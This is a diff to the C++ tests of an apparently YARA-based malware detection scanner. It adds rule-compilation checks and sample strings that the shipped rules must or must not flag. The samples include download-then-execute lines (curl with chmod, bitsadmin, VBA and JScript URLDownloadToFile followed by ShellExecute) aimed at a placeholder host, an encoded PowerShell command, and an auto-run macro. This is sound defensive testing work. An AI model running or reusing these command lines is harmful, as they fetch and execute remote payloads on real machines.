@@ -189,6 +189,17 @@ TEST_F(RuleFolderTest, SourceWithANulByteIsRejectedWhole) {
       << errors_.str();
 }
 
+TEST(RuleSource, CompilesAloneWithoutTheBuiltinFallback) {
+  std::ostringstream errors;
+  const RuleSet good = compile_rule_source("one.yar", "rule One { condition: true }", errors);
+  EXPECT_EQ(good.rule_identifiers(), std::vector<std::string>{"One"});
+  EXPECT_EQ(errors.str(), "");
+  const RuleSet bad = compile_rule_source("bad.yar", "rule Bad { condition: ", errors);
+  EXPECT_TRUE(bad.rule_identifiers().empty());
+  EXPECT_NE(errors.str().find("yara compile error in bad.yar"), std::string::npos)
+      << errors.str();
+}
+
 TEST_F(RuleFolderTest, MetadataExternalsAndPrivateRules) {
   write_text(rules_ / "meta.yar", R"(
 rule IntSeverity { meta: severity = 3 condition: true }
@@ -401,6 +412,7 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
   const std::string packed = "KorvanelStarter_Packed_PE";
   const std::string ransom = "KorvanelStarter_Ransomware_Note";
   const std::string pad(300, '.');
+  const std::string elf("\x7f" "ELF\x02\x01\x01", 7);
   const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
   const Sample samples[] = {
       {"encoded command", "powershell.exe -NoProfile -EncodedCommand " + b64, {ps}},
@@ -412,9 +424,33 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
       {"bits then start", "bitsadmin /transfer j http://x/p.exe p.exe\r\ncmd /c p.exe", {drop}},
       {"curl then chmod", "curl -fsSL http://x/p -o /tmp/p\nchmod +x /tmp/p\n/tmp/p", {drop}},
       {"download alone", "wget http://example.invalid/file", {}},
+      {"VBA download then ShellExecute",
+       "Private Declare Function URLDownloadToFile Lib \"urlmon\" (ByVal p As Long) As Long\r\n"
+       "URLDownloadToFile 0, \"http://x/p.exe\", \"p.exe\", 0, 0\r\n"
+       "ShellExecute 0, \"open\", \"p.exe\", \"\", \"\", 1\r\n",
+       {drop}},
+      {"JScript download then ShellExecute",
+       "URLDownloadToFile(0, u, f, 0, 0);\n"
+       "new ActiveXObject(\"Shell.Application\").ShellExecute(f);",
+       {drop}},
+      // A syntax highlighter's keyword tables for AutoHotkey and AutoIt name both calls.
+      {"API names in keyword lists",
+       "r'Transform|TrayTip|URLDownloadToFile|While|WinActivate|'\n"
+       "'send', 'shellexecute', 'shellexecutewait', 'shutdown', 'sleep',\n",
+       {}},
       {"macro", "Sub AutoOpen()\n Set o = CreateObject(\"WScript.Shell\")\nEnd Sub", {macro}},
       {"macro harmless", "Sub Document_Open()\n MsgBox \"hello\"\nEnd Sub", {}},
       {"program file with macro words", "MZ" + pad + "AutoOpen CreateObject WScript.Shell", {}},
+      {"Linux program with macro words", elf + pad + "AutoOpen CreateObject WScript.Shell", {}},
+      {"Linux program with PowerShell words",
+       elf + pad + "powershell FromBase64String Iex", {}},
+      // A browser's JavaScript: an autoOpen flag, createObject, createShell( and PowerShell.
+      {"script words as JavaScript spells them",
+       "this.autoOpen = true; let o = createObject(); createShell(o); // PowerShell", {}},
+      {"macro calling Shell",
+       "Private Sub Document_Open()\r\n  Shell (\"calc.exe\")\r\n"
+       "  CreateObject(\"x\")\r\nEnd Sub",
+       {macro}},
       {"upx", "MZ" + pad + "UPX0" + pad + "UPX1", {packed}},
       {"packer name without MZ", "notes about UPX0 and UPX1", {}},
       {"ransom note",
